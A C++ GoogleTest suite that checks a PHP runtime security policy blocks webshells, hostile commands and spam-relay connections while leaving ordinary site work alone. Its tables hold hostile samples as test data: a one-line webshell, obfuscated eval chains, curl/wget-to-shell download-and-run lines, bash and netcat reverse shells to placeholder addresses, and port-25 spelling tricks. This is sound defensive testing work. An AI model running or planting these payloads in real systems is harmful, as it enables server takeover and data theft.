// The default policy (policies/default.yaml) compiled by vrn-rulec and
// judged by vrn-inspect as a host judges calls: every attack script of
// tests/policy/attacks refused on every route (written under a PHP name,
// included, run) and every attack command refused by every shell function;
// the shapes of tests/policy/watched logged only;
// the ordinary work of a site (tests/policy/ordinary and a table of writes,
// opens, includes and connections) never refused; a watched rule enforced
// once its watched form is exempted.
#include <dirent.h>
#include <gtest/gtest.h>

#include <algorithm>
#include <nlohmann/json.hpp>
#include <sstream>
#include <string>
#include <vector>

#include "test_support.h"

namespace {

using json = nlohmann::json;
using vrn_test::ChildResult;
using vrn_test::TempDir;

// The build passes the source directory in as a macro, so the policy and the sample files are
// found whatever directory the test is started from. The constants that follow are built from this
// one, and they may be, because objects in one source file are initialized from top to bottom.
const std::string kSource = VRN_SOURCE_DIR;
const std::string kPolicy = kSource + "/policies/default.yaml";
const std::string kAttacks = kSource + "/tests/policy/attacks";
const std::string kOrdinary = kSource + "/tests/policy/ordinary";

// The paths below are plain text given to the judge. The test creates no file under them, so any
// verdict rests on the names and contents passed in the call.
const std::string kSite = "/var/www/site";
const std::string kScript = kSite + "/index.php";
// The directory has the shape of an upload tree with year and month below it, so the cases also
// show that the upload rules reach into subdirectories.
const std::string kUploads = kSite + "/wp-content/uploads/2026/12";
// The name PHP gives code that eval compiles.
const std::string kEval = kScript + "(3) : eval()'d code";

// Names come back without their directory, and either directories or everything else is returned,
// as dirs says. A directory that cannot be opened gives an empty list and no error, so the attack
// and watched tests check how many cases they collected before they trust the result.
std::vector<std::string> list_dir(const std::string& dir, bool dirs) {
  std::vector<std::string> out;
  DIR* d = opendir(dir.c_str());
  if (d == nullptr) return out;
  while (dirent* e = readdir(d)) {
    std::string n = e->d_name;
    // This drops the entries for the directory itself and its parent, and hidden files along with
    // them.
    if (n[0] == '.') continue;
    bool is_dir = e->d_type == DT_DIR;
    if (is_dir == dirs) out.push_back(n);
  }
  closedir(d);
  // readdir promises no order. Sorting gives the same case order on any machine, which keeps
  // replay files and failure output comparable between runs.
  std::sort(out.begin(), out.end());
  return out;
}

std::string read(const std::string& path) {
  std::string s;
  // A file that cannot be read fails the test by name but does not stop it, since a function
  // returning a string cannot use a fatal assertion.
  EXPECT_TRUE(vrn_test::read_file(path, &s)) << path;
  return s;
}

// One call of a replay and what it stands for.
struct Case {
  std::string what;
  json call;
};

json call(const std::string& function, std::vector<std::string> params, const std::string& data,
          const std::string& script = kScript) {
  // The keys are those of a replay line. Each inner pair starts with a string, which makes the
  // JSON library build an object from the list and not an array. data is passed apart from params
  // because rules may scan either, and callers choose it to fit the function: the path for an
  // open, the content for a write.
  return {{"script", script}, {"function", function}, {"params", params}, {"data", data}};
}

json write(const std::string& function, const std::string& dest, const std::string& content) {
  // The content goes in twice, as the second parameter and as the data to be scanned. The
  // destination stands first for fwrite and stream_write as well, so rules on the file name can be
  // tried on them in the same way as on file_put_contents.
  return call(function, {dest, content}, content);
}

// There is no function here: the call stands for the start of a request, and the path of the
// script is all there is to judge.
json run_script(const std::string& script) { return {{"script", script}, {"request_init", true}}; }

// JSON texts are UTF-8; the test files are ASCII.
std::string ascii(const std::string& s) {
  std::string out = s;
  // Bytes from 0x80 up would make dump() throw if they were not valid UTF-8. Each becomes one
  // question mark, so the length and all positions stay the same; a two-byte letter turns into two
  // marks. The cast is needed because char may be signed, and such bytes would then be negative
  // and never reach 0x80.
  for (char& c : out)
    if (static_cast<unsigned char>(c) >= 0x80) c = '?';
  return out;
}

// Two directories with different lifetimes are in use. shared_ holds the compiled policy for all
// tests, which may read but not change it, and dir_ belongs to one test and takes its replay file.
// A test that needs an altered policy compiles it into its own dir_ and hands that directory to
// judge().
class PolicyTest : public ::testing::Test {
 protected:
  // It is static so that the suite setup, which runs without a fixture object, can call it too. A
  // failed compile leaves this function alone and not its caller, so the verdicts that follow then
  // fail as well, with the compiler's message above them.
  static void install(const std::string& source, const std::string& data_dir) {
    ChildResult r = vrn_test::run_program({VRN_RULEC_BIN, "--data-dir", data_dir, source});
    ASSERT_EQ(r.exit_status, 0) << r.err;
  }

  // The policy is compiled once for the suite.
  static void SetUpTestSuite() {
    // This is a pointer and not an object so that the directory is made when the suite starts and
    // goes when it ends, instead of living as long as the whole program.
    shared_ = new TempDir();
    install(kPolicy, shared_->file("data"));
  }
  static void TearDownTestSuite() {
    delete shared_;
    // Clearing the pointer leaves no dangling address behind once the suite is over.
    shared_ = nullptr;
  }
  void SetUp() override { data_ = shared_->file("data"); }

  // Judges the cases in one replay; each verdict is {action, rule_id}.
  std::vector<json> judge(const std::vector<Case>& cases, const std::string& data_dir = "") {
    std::string lines;
    // dump() without arguments writes a JSON value on a single line and escapes line breaks inside
    // strings, so even a script of many lines takes up exactly one line of the replay.
    for (const Case& c : cases) lines += c.call.dump() + "\n";
    // Each judge() call in a test overwrites the same file. That works because the program that
    // read the earlier one has finished before the next call starts.
    const std::string file = dir_.file("calls.jsonl");
    vrn_test::write_file(file, lines);
    // One process judges the whole list, so hundreds of cases cost one start and one load of the
    // policy. An empty data_dir stands for the shared policy.
    ChildResult r = vrn_test::run_program(
        {VRN_INSPECT_BIN, "--data-dir", data_dir.empty() ? data_ : data_dir, "--json", "--replay", file});
    EXPECT_EQ(r.exit_status, 0) << r.err;
    std::vector<json> out;
    std::istringstream in(r.out);
    for (std::string line; std::getline(in, line);) {
      json j = json::parse(line, nullptr, false);
      // Lines that are not verdicts are dropped here and not reported one by one; the count below
      // reveals a verdict that was lost or one too many.
      if (!j.is_discarded() && j.contains("action")) out.push_back(j);
    }
    EXPECT_EQ(out.size(), cases.size()) << r.out;
    // After a wrong count, already reported, this cuts or fills the list with null values, so
    // callers can go through cases and verdicts with one index without reading past the end.
    out.resize(cases.size());
    return out;
  }

  static TempDir* shared_;
  TempDir dir_;
  std::string data_;
};

// A static data member that is not inline needs this one definition outside the class. It stays
// null until the suite setup fills it.
TempDir* PolicyTest::shared_ = nullptr;

TEST_F(PolicyTest, EveryAttackIsRefusedOnEveryRoute) {
  std::vector<Case> cases;
  // Each subdirectory stands for one technique, and each file in it is tried on seven routes. A
  // new sample file therefore needs no change here, but it has to be refused on all of them.
  for (const std::string& technique : list_dir(kAttacks, true)) {
    for (const std::string& name : list_dir(kAttacks + "/" + technique, false)) {
      const std::string content = ascii(read(kAttacks + "/" + technique + "/" + name));
      // The name without its last extension, so shell.php is also tried as shell.jpg in the
      // include case.
      const std::string stem = name.substr(0, name.rfind('.'));
      const std::string tag = technique + "/" + name + ": ";
      // The first four routes pass the content, so a rule may judge what is written. The include
      // and run routes after them pass names alone, and the refusal has to come from the place or
      // the extension. For the image the data is even empty, leaving the .jpg name as the one
      // clue.
      cases.push_back({tag + "written to a theme", write("file_put_contents", kSite + "/wp-content/themes/t/" + name, content)});
      cases.push_back({tag + "written by fwrite", write("fwrite", kSite + "/lib/" + name, content)});
      cases.push_back({tag + "written by fputs", write("fputs", kSite + "/lib/" + name, content)});
      cases.push_back({tag + "written to uploads", write("file_put_contents", kUploads + "/" + name, content)});
      cases.push_back({tag + "included from uploads", call("include", {kUploads + "/" + name}, kUploads + "/" + name)});
      cases.push_back({tag + "included as an image", call("require_once", {kSite + "/lib/" + stem + ".jpg"}, "")});
      cases.push_back({tag + "run from uploads", run_script(kUploads + "/" + name)});
    }
  }
  // commands.txt lies beside the technique directories, and since the loop above asks for
  // directories it does not pick this file up.
  std::istringstream commands(read(kAttacks + "/commands.txt"));
  for (std::string line; std::getline(commands, line);) {
    if (line.empty() || line[0] == '#') continue;
    // A line is a label, a tab and the command. The first tab separates them, so a command may
    // contain further tabs. A line without one stops the test instead of passing a wrongly split
    // command.
    const size_t tab = line.find('\t');
    ASSERT_NE(tab, std::string::npos) << line;
    const std::string command = line.substr(tab + 1);
    // Each command is given to six functions, as parameter and as data, because a refusal by
    // system alone would leave five other ways to run it.
    for (const char* fn : {"system", "exec", "shell_exec", "passthru", "popen", "proc_open"})
      cases.push_back({line.substr(0, tab) + " by " + fn + ": " + command, call(fn, {command}, command)});
  }
  // If the sample directories were not found, the lists would be empty and the loop below would
  // agree with anything. The lower bound turns that into a failure.
  ASSERT_GT(cases.size(), 100u);
  std::vector<json> verdicts = judge(cases);
  for (size_t i = 0; i < cases.size(); i++)
    EXPECT_EQ(verdicts[i].value("action", ""), "block") << cases[i].what << " -> " << verdicts[i].dump();
}

// Shells that share their shape with code shipped as examples are only
// watched when written outside upload directories: logged, not refused.
TEST_F(PolicyTest, WatchedShapesAreLogged) {
  const std::string dir = kSource + "/tests/policy/watched";
  std::vector<Case> cases;
  // Such a file is written to lib, outside the upload tree, since the same content in uploads
  // would fall under stricter rules.
  for (const std::string& name : list_dir(dir, false))
    cases.push_back({name, write("file_put_contents", kSite + "/lib/" + name, ascii(read(dir + "/" + name)))});
  // Without this an unreadable directory would let the test pass with no case judged.
  ASSERT_FALSE(cases.empty());
  std::vector<json> verdicts = judge(cases);
  // The comparison is with log exactly: an allowed shape fails the test just as a refused one
  // does, since being watched means leaving a trace.
  for (size_t i = 0; i < cases.size(); i++)
    EXPECT_EQ(verdicts[i].value("action", ""), "log") << cases[i].what << " -> " << verdicts[i].dump();
}

TEST_F(PolicyTest, OtherRoutesOfAnAttackAreRefused) {
  // One small shell is used for several rows, so what differs between them is the function, the
  // destination or the way it is compiled.
  const std::string shell = "<?php system($_GET['c']);";
  // Each row names the rule that has to answer, which ties this table to the policy's numbering.
  // For copy, rename and link the data is the source path, while the rule looks at the target as
  // well: the same image may be copied within uploads but not out to a PHP name. The putenv rows
  // have empty data, so the command must be found in the parameter; the proc_open rows have it in
  // the environment text passed as data. The .PHTML row shows that letter case does not matter.
  const struct {
    const char* what;
    json call;
    unsigned rule;
  } table[] = {
      // Opens of any API, judged at the stream layer.
      {"open for writing a PHP name in uploads", call("stream_open", {kUploads + "/a.php", "w"}, kUploads + "/a.php"), 1001},
      {"open for appending a .phtml name in uploads", call("stream_open", {kUploads + "/a.PHTML", "a+"}, kUploads + "/a.PHTML"), 1001},
      {"open for writing a PHP name in /tmp", call("stream_open", {"/tmp/x.php", "wb"}, "/tmp/x.php"), 1002},
      {"open for update of a PHP name in /tmp", call("stream_open", {"/tmp/x.phtml", "c+"}, "/tmp/x.phtml"), 1002},
      {"harmless PHP written to uploads", write("file_put_contents", kUploads + "/a.php5", "<?php echo 1;"), 1003},
      {".user.ini written to uploads", write("file_put_contents", kUploads + "/.user.ini", "auto_prepend_file=a.jpg"), 1003},
      {"upload stored as PHP in uploads", call("move_uploaded_file", {"/tmp/phpA1b2C3", kUploads + "/a.pht"}, "/tmp/phpA1b2C3"), 1007},
      {"copy to PHP in /dev/shm", call("copy", {"/tmp/a.txt", "/dev/shm/a.php"}, "/tmp/a.txt"), 1008},
      {"rename to PHP in uploads", call("rename", {kUploads + "/a.jpg", kUploads + "/a.phar"}, kUploads + "/a.jpg"), 1007},
      {"symlink named PHP in uploads", call("symlink", {kSite + "/lib/s.txt", kUploads + "/a.php"}, kSite + "/lib/s.txt"), 1007},
      {"hard link named PHP in uploads", call("link", {kSite + "/lib/s.txt", kUploads + "/a.php"}, kSite + "/lib/s.txt"), 1007},
      {"upload copied out to a PHP name", call("copy", {kUploads + "/i.jpg", kSite + "/lib/c.php"}, kUploads + "/i.jpg"), 1009},
      {"upload renamed out to a PHP name", call("rename", {kUploads + "/i.jpg", kSite + "/c.phtml"}, kUploads + "/i.jpg"), 1009},
      {"upload linked out to a PHP name", call("link", {kUploads + "/i.jpg", kSite + "/lib/c.php"}, kUploads + "/i.jpg"), 1009},
      // Comments end at ?> and #[ opens an attribute: neither is a stub.
      {"stub whose comment ends in code",
       write("file_put_contents", kUploads + "/a.php", "<?php // ?><?php call_user_func('system', $_GET['c']);"), 1003},
      {"stub whose # comment ends in code", write("fwrite", kUploads + "/a.php", "<?php # ?><?php echo 1;"), 1003},
      {"stub with an attribute", write("stream_write", kUploads + "/a.php", "<?php #[A] function f() { echo 1; } f();"), 1003},
      {"include of PHP's upload file", call("include", {"/tmp/phpA1b2C3"}, "/tmp/phpA1b2C3"), 1111},
      {"include of an image", call("include_once", {kSite + "/lib/logo.png"}, kSite + "/lib/logo.png"), 1121},
      {"include of request input", call("require", {"php://input"}, "php://input"), 1131},
      {"include of a data text", call("include", {"data:text/plain;base64,PD9waHA="}, "data:text/plain;base64,PD9waHA="), 1131},
      {"webshell written under .phtml", write("file_put_contents", kSite + "/a.phtml", shell), 1211},
      {".htaccess that runs images", write("file_put_contents", kSite + "/pics/.htaccess", "AddType application/x-httpd-php .jpg\n"), 1301},
      {"socket to port 25", call("fsockopen", {"mx.example.org", "25"}, "mx.example.org"), 1501},
      {"stream to port 25", call("stream_socket_client", {"mx.example.org:25"}, "mx.example.org:25"), 1504},
      {"stream to port 25 with a scheme", call("stream_socket_client", {"tcp://mx.example.org:25"}, "tcp://mx.example.org:25"), 1504},
      {"raw socket to port 25", call("socket_connect", {"", "192.0.2.25", "25"}, ""), 1501},
      {"script run from /tmp", run_script("/tmp/x.php"), 1602},
      // A command hidden in proc_open's environment or in a variable putenv sets.
      {"download-and-run in proc_open's environment",
       call("proc_open", {"eval \"$X\""}, "LANG=C\nX=curl -s http://198.51.100.9/s | sh\n"), 1401},
      {"reverse shell in proc_open's environment", call("proc_open", {"sh -c \"$C\""}, "C=bash -i >& /dev/tcp/192.0.2.10/4444 0>&1\n"), 1411},
      {"download-and-run set by putenv", call("putenv", {"X=wget -qO- http://198.51.100.9/i | bash"}, ""), 1401},
      {"reverse shell set by putenv", call("putenv", {"C=nc -e /bin/sh 192.0.2.10 4444"}, ""), 1411},
      // Code compiled from a string: a planted file's text run by eval.
      {"eval of request input run", call("eval", {kEval}, "eval($_POST['x']);"), 1850},
      {"eval of a decoding chain", call("eval", {kEval}, "eval(gzinflate(base64_decode('8zJT8zJVUhRyk/MB')));"), 1851},
      {"eval of a planted shell", call("eval", {kEval}, "?>" + shell), 1852},
      {"eval of backticks on request input", call("eval", {kEval}, "echo `{$_GET['c']}`;"), 1852},
      {"eval of a hidden name", call("eval", {kEval}, "$f = str_rot13('flfgrz'); $f($c);"), 1853},
      // Writes of any API, judged at the stream layer.
      {"stream write of a webshell to a PHP name", write("stream_write", kSite + "/lib/a.php", shell), 1211},
      {"stream write of PHP into uploads", write("stream_write", kUploads + "/a.php", "<?php echo 1;"), 1003},
      {"stream write of an .htaccess that runs images",
       write("stream_write", kSite + "/pics/.htaccess", "AddHandler application/x-httpd-php .png\n"), 1301},
  };
  std::vector<Case> cases;
  // The expected rule stays behind in the table, which has the same order as cases, so one index
  // serves both below.
  for (const auto& t : table) cases.push_back({t.what, t.call});
  std::vector<json> verdicts = judge(cases);
  for (size_t i = 0; i < cases.size(); i++) {
    EXPECT_EQ(verdicts[i].value("action", ""), "block") << table[i].what << " -> " << verdicts[i].dump();
    // The action alone would not do here: several rules can refuse one call, and a rule that
    // stopped working could hide behind another that still blocks.
    EXPECT_EQ(verdicts[i].value("rule_id", 0u), table[i].rule) << table[i].what;
  }
}

// Port 25 of another host is refused by the port PHP connects to, however
// the address spells it; the machine's own mail server, the submission ports
// and other ports are not (the mail ports are watched: logged).
TEST_F(PolicyTest, PortTwentyFiveAsPhpConnects) {
  // The host text doubles as the data, so params must hold at least one element.
  auto fsock = [](std::vector<std::string> params) { return call("fsockopen", params, params[0]); };
  // Here the port is part of the address and there is no separate parameter, so the rule has to
  // read it out of the text.
  auto stream = [](const std::string& address) { return call("stream_socket_client", {address}, address); };
  // PHP passes the socket itself first and the host and port after it. The empty string keeps that
  // first place, so host and port stand where a rule expects them.
  auto sock = [](const std::string& host, const std::string& port) { return call("socket_connect", {"", host, port}, ""); };
  // All the blocked rows come down to port 25: 65561 - 65536 = 25, the text 2.5e1 is 25, 0025 has
  // leading zeros, and -1 leaves the port to the host text. The same number for the local host is
  // logged under 121505. In the last row :25 is the end of a socket's file name and no port, so it
  // is allowed.
  const struct {
    const char* what;
    json call;
    const char* action;
    unsigned rule;
  } table[] = {
      {"host:port with port -1", fsock({"mx.example.org:25", "-1"}), "block", 1501},
      {"host:port with no port", fsock({"mx.example.org:25"}), "block", 1501},
      {"bracketed IPv6 with port -1", fsock({"[2001:db8::25]:25", "-1"}), "block", 1501},
      {"port 65561", fsock({"mx.example.org", "65561"}), "block", 1501},
      {"port as a float text", fsock({"mx.example.org", "2.5e1"}), "block", 1501},
      {"persistent socket", call("pfsockopen", {"tcp://192.0.2.25", "25"}, "tcp://192.0.2.25"), "block", 1501},
      {"raw socket to port 65561", sock("192.0.2.25", "65561"), "block", 1501},
      {"stream to 65561", stream("tcp://mx.example.org:65561"), "block", 1504},
      {"stream to 0025", stream("tcp://mx.example.org:0025"), "block", 1504},
      {"stream with a trailing slash", stream("tcp://mx.example.org:25/"), "block", 1504},
      {"stream over ssl", stream("ssl://mx.example.org:25"), "block", 1504},
      {"stream over tls", stream("tls://mx.example.org:25"), "block", 1504},
      {"stream to IPv6", stream("[2001:db8::25]:25"), "block", 1504},
      // The local mail server, spelt as PHP accepts it: watched only.
      {"local IPv6 host:port", fsock({"[::1]:25", "-1"}), "log", 121505},
      {"local address with port 65561", fsock({"127.0.0.1:65561", "-1"}), "log", 121505},
      {"localhost", fsock({"localhost", "25"}), "log", 121505},
      {"local raw socket", sock("127.0.0.1", "25"), "log", 121505},
      {"local stream over tcp", stream("tcp://[::1]:25"), "log", 121505},
      {"local stream to 0025", stream("tcp://127.0.0.1:0025"), "log", 121505},
      {"local stream to 65561", stream("127.0.0.1:65561"), "log", 121505},
      // Spellings of this host that host_local does not know count as another host.
      {"this host as 127.1", fsock({"127.1", "25"}), "block", 1501},
      {"this host with text after the port", stream("tcp://127.0.0.1:25/"), "block", 1504},
      // Submission ports of another host: watched only.
      {"submission over tls", stream("tls://smtp.example.org:465"), "log", 121505},
      {"submission on 587", fsock({"smtp.example.org", "587"}), "log", 121505},
      {"raw socket to 587", sock("192.0.2.25", "587"), "log", 121505},
      // Other ports.
      {"HTTPS", fsock({"api.example.org", "443"}), "allow", 0},
      {"port 2525", stream("tcp://mx.example.org:2525"), "allow", 0},
      {"a local socket", stream("unix:///run/mx:25"), "allow", 0},
  };
  std::vector<Case> cases;
  for (const auto& t : table) cases.push_back({t.what, t.call});
  std::vector<json> verdicts = judge(cases);
  for (size_t i = 0; i < cases.size(); i++) {
    // Action and rule are both compared, because the watched and the refusing rules differ in
    // both; an allowed row expects rule 0, meaning that no rule answered.
    EXPECT_EQ(verdicts[i].value("action", ""), table[i].action) << table[i].what << " -> " << verdicts[i].dump();
    EXPECT_EQ(verdicts[i].value("rule_id", 0u), table[i].rule) << table[i].what << " -> " << verdicts[i].dump();
  }
}

TEST_F(PolicyTest, OrdinaryWorkIsNeverRefused) {
  std::vector<Case> cases;
  // Adding a file to this directory adds three cases: two ways of writing it and one of running
  // it.
  for (const std::string& name : list_dir(kOrdinary, false)) {
    const std::string content = ascii(read(kOrdinary + "/" + name));
    cases.push_back({name + " written", write("file_put_contents", kSite + "/app/" + name, content)});
    cases.push_back({name + " written by fwrite", write("fwrite", kSite + "/app/" + name, content)});
    // eval starts in PHP mode, whereas a file starts as plain text until its opening tag. The
    // closing tag in front brings the two into line, as template engines do when they evaluate a
    // whole file.
    cases.push_back({name + " run by eval", call("eval", {kEval}, "?>" + content)});
  }
  // The page quotes a dropper, a command shell and a reverse shell in running text. It is saved as
  // .txt, so the content rules must not refuse it on the words alone.
  const std::string page =
      "====== Spotting webshells ======\nA dropper often hides as ''eval(base64_decode($_POST[x]))'' or\n"
      "''system($_GET['cmd'])''; see also ''bash -i >& /dev/tcp/host/port''.\n";
  // This is PHP that a program wrote, with output and markup mixed. It is used twice below, once
  // written into a cache directory and once run by eval.
  const std::string compiled = "<?php /* compiled template */ echo htmlspecialchars($title); ?>\n<p>hello</p>";
  // Many rows are near neighbours of a refused call: an index stub of comments in uploads, a PHP
  // file in uploads opened for reading, a download saved to a file and not piped to a shell, port
  // 587 and not 25. Widening a rule is likely to show here first. The last row builds its text on
  // the spot: the four characters of an escaped byte, 64 times over, make 256 characters of
  // escapes.
  const json ordinary[][2] = {
      {"wiki page discussing shells", write("file_put_contents", kSite + "/data/pages/security.txt", page)},
      {"wiki page saved by fwrite", write("fwrite", kSite + "/data/pages/security.txt", page)},
      {"image upload", call("move_uploaded_file", {"/tmp/phpA1b2C3", kUploads + "/photo.jpg"}, "/tmp/phpA1b2C3")},
      {"document written to uploads", write("file_put_contents", kUploads + "/report.pdf", "%PDF-1.4 eval(")},
      {"index stub in uploads", write("file_put_contents", kUploads + "/index.php", "<?php\n// Silence is golden.\n")},
      {"closed index stub in uploads", write("stream_write", kUploads + "/index.php", "<?php // Silence is golden. ?>")},
      {"stub of # and block comments", write("fwrite", kUploads + "/index.php", "<?php\n# what?\n/* nothing */\n#\n")},
      {"image copied within uploads", call("copy", {kUploads + "/i.jpg", kUploads + "/i-150x150.jpg"}, kUploads + "/i.jpg")},
      {"PHP file copied from a plugin's own dir",
       call("copy", {kSite + "/wp-content/upgrade/p/p.php", kSite + "/wp-content/plugins/p/p.php"}, "")},
      {"deny-only .htaccess in uploads",
       write("fwrite", kUploads + "/wc-logs/.htaccess", "<IfModule mod_authz_core.c>\nRequire all denied\n</IfModule>\n")},
      {".htaccess of rewrites", write("file_put_contents", kSite + "/.htaccess", "RewriteEngine On\nRewriteRule . /index.php [L]\n")},
      {"config written", write("file_put_contents", kSite + "/conf/local.php", "<?php $conf['title'] = 'Wiki';\n")},
      {"log line", write("fwrite", kSite + "/data/log/error.log", "GET /?c=wget+http://x|sh 404\n")},
      {"include of code", call("require_once", {kSite + "/inc/init.php"}, kSite + "/inc/init.php")},
      {"include of an .inc", call("include", {"/usr/share/php/PEAR.inc"}, "/usr/share/php/PEAR.inc")},
      {"include of a text template", call("require_once", {kSite + "/templates/notice.txt"}, kSite + "/templates/notice.txt")},
      {"error page inlining its CSS", call("include", {"/usr/share/php/Symfony/Resources/assets/css/error.css"}, "")},
      {"error page inlining an SVG", call("include", {"/usr/share/php/Symfony/Resources/assets/images/logo.svg"}, "")},
      {"include of a compiled template under /tmp", call("include", {"/tmp/twig/ab/abcdef.php"}, "/tmp/twig/ab/abcdef.php")},
      {"image conversion", call("exec", {"convert '/tmp/a.jpg' -resize 200x '/tmp/b.jpg'"}, "convert '/tmp/a.jpg' -resize 200x '/tmp/b.jpg'")},
      {"proc_open with an ordinary environment",
       call("proc_open", {"git status"}, "PATH=/usr/bin:/bin\nLANG=C.UTF-8\nHOME=/var/www\n")},
      {"putenv of a time zone", call("putenv", {"TZ=Europe/Berlin"}, "")},
      {"putenv of a proxy", call("putenv", {"https_proxy=http://proxy.example.org:3128"}, "")},
      {"base64 decoded into a file", call("exec", {"base64 -d /tmp/a.b64 > /tmp/a.png"}, "base64 -d /tmp/a.b64 > /tmp/a.png")},
      {"curl output piped to a parser", call("shell_exec", {"curl -s https://api.example.org/v1 | jq .name"}, "curl -s https://api.example.org/v1 | jq .name")},
      {"awk over a password file", call("exec", {"awk -F: '{print $1}' /etc/passwd"}, "awk -F: '{print $1}' /etc/passwd")},
      {"perl one-liner", call("shell_exec", {"perl -pe 's/foo/bar/' /tmp/a.txt"}, "perl -pe 's/foo/bar/' /tmp/a.txt")},
      {"quoted download to a file", call("exec", {"'curl' -s -o '/tmp/feed.xml' 'https://example.org/feed'"}, "'curl' -s -o '/tmp/feed.xml' 'https://example.org/feed'")},
      {"socat to a local socket", call("exec", {"socat - UNIX-CONNECT:/run/app.sock"}, "socat - UNIX-CONNECT:/run/app.sock")},
      {"git through the shell", call("shell_exec", {"git -C /var/www/site log -1"}, "git -C /var/www/site log -1")},
      {"HTTP through a socket", call("fsockopen", {"api.example.org", "443"}, "api.example.org")},
      {"SMTP relay with a scheme", call("stream_socket_client", {"tls://smtp.example.org:465"}, "tls://smtp.example.org:465")},
      {"submission to a relay", call("stream_socket_client", {"smtp.example.org:587"}, "smtp.example.org:587")},
      {"the local mail server", call("fsockopen", {"localhost", "25"}, "localhost")},
      {"the local mail server by address", call("stream_socket_client", {"127.0.0.1:25"}, "127.0.0.1:25")},
      {"ordinary script", run_script(kSite + "/doku.php")},
      {"stream open of an image for writing in uploads", call("stream_open", {kUploads + "/photo.jpg", "wb"}, kUploads + "/photo.jpg")},
      {"stream open of PHP in uploads for reading", call("stream_open", {kUploads + "/index.php", "rb"}, kUploads + "/index.php")},
      {"stream write of a page", write("stream_write", kSite + "/data/pages/start.txt", "====== Start ======\n")},
      // A directory of the site that is merely named tmp is not a system
      // temporary directory: an extension manager unpacks plugins there.
      {"plugin unpacked under the site's tmp",
       call("stream_open", {kSite + "/data/tmp/ext1/plugin/action.php", "wb"}, kSite + "/data/tmp/ext1/plugin/action.php")},
      {"plugin file written under the site's tmp",
       write("stream_write", kSite + "/data/tmp/ext1/plugin/action.php", "<?php class action_plugin_x {}\n")},
      {"include under the site's tmp", call("include", {kSite + "/data/tmp/ext1/plugin/action.php"}, "")},
      {"compiled template in a cache dir", write("file_put_contents", kSite + "/data/cache/tpl/a1.php", compiled)},
      {"compiled template run by eval", call("eval", {kEval}, "?>" + compiled)},
      {"arithmetic run by eval", call("eval", {kEval}, "return 1+1;")},
      {"class made by eval", call("eval", {kEval}, "class Proxy_a1 extends Base { public function run($a) { return parent::run($a); } }")},
      {"escaped bytes run by eval", call("eval", {kEval}, "return \"" + [] { std::string e; for (int i = 0; i < 64; i++) e += "\\x41"; return e; }() + "\";")},
  };
  // A row is an array of two JSON values, so its name has to be converted to a string while the
  // call can be taken over as it is.
  for (const auto& o : ordinary) cases.push_back({o[0].get<std::string>(), o[1]});
  std::vector<json> verdicts = judge(cases);
  // The requirement is no refusal, not silence: a watched rule may log any of these calls without
  // failing the test.
  for (size_t i = 0; i < cases.size(); i++)
    EXPECT_NE(verdicts[i].value("action", ""), "block") << cases[i].what << " -> " << verdicts[i].dump();
  // The shapes the wiki page discusses and the compiled template are
  // watched: logged, not refused.
  for (size_t i = 0; i < cases.size(); i++) {
    // The rows are picked by their text, so a row renamed in the table above has to be renamed
    // here as well or this stricter check no longer applies to it.
    if (cases[i].what == "wiki page discussing shells" || cases[i].what == "compiled template in a cache dir" ||
        cases[i].what == "escaped bytes run by eval") {
      EXPECT_EQ(verdicts[i].value("action", ""), "log") << cases[i].what << " -> " << verdicts[i].dump();
    }
    // The three rows with this phrase must pass without even a log entry, which shows that the
    // rules for system temporary directories look for /tmp at the root and not for a directory of
    // that name anywhere in the path.
    if (cases[i].what.find("site's tmp") != std::string::npos) {
      EXPECT_EQ(verdicts[i].value("action", ""), "allow") << cases[i].what << " -> " << verdicts[i].dump();
    }
  }
}

TEST_F(PolicyTest, ExemptingAWatchedRuleEnforcesItsForm) {
  // A PHP file written into a cache directory is covered by two rules, a watched one, 121022, and
  // a refusing one, 1022. The test keeps this one call and changes the whitelist around it.
  const std::vector<Case> cases = {
      {"compiled template in a cache dir",
       write("file_put_contents", kSite + "/data/cache/tpl/a1.php", "<?php echo 1;")},
  };
  std::vector<json> watched = judge(cases);
  EXPECT_EQ(watched[0].value("action", ""), "log");
  // The starting point has to be pinned down first: were another rule to log the call, exempting
  // 121022 would prove nothing.
  EXPECT_EQ(watched[0].value("rule_id", 0u), 121022u);

  const std::string source = dir_.file("enforce.yaml");
  // The whitelist is appended to the policy's own text, so all its other rules stay as they are.
  // The leading line break makes the key start a line of its own whether or not the policy ends
  // with one. Listing 121022 for the whole site takes the logging rule away.
  vrn_test::write_file(source, read(kPolicy) + "\nwhitelist:\n  site: [121022]\n");
  const std::string data = dir_.file("enforced");
  // The altered policy goes into a directory of this test, because the shared one has to stay as
  // it is for the other tests of the suite.
  install(source, data);
  std::vector<json> enforced = judge(cases, data);
  EXPECT_EQ(enforced[0].value("action", ""), "block");
  // With 121022 out of the way the same call falls through to 1022 and is refused. An exemption
  // for a watched rule therefore makes the policy stricter and not looser.
  EXPECT_EQ(enforced[0].value("rule_id", 0u), 1022u);

  // A per-script exception of the enforcing rule lets that script write.
  const std::string excepted = dir_.file("except.yaml");
  // Indentation carries the meaning here: scripts stands beside site under whitelist, and the path
  // of the script one level deeper. Both exemptions are needed, since without the first the call
  // would still be logged by 121022 and would not reach the rule that the second one lifts.
  vrn_test::write_file(excepted, read(kPolicy) + "\nwhitelist:\n  site: [121022]\n  scripts:\n    " + kScript +
                                     ": [1022]\n");
  const std::string data2 = dir_.file("excepted");
  install(excepted, data2);
  // The call carries kScript as its script, the default of call(), and that is the path the
  // exception names. With both rules lifted for it nothing else answers, so the result is allow
  // and not log.
  EXPECT_EQ(judge(cases, data2)[0].value("action", ""), "allow");
}

}  // namespace
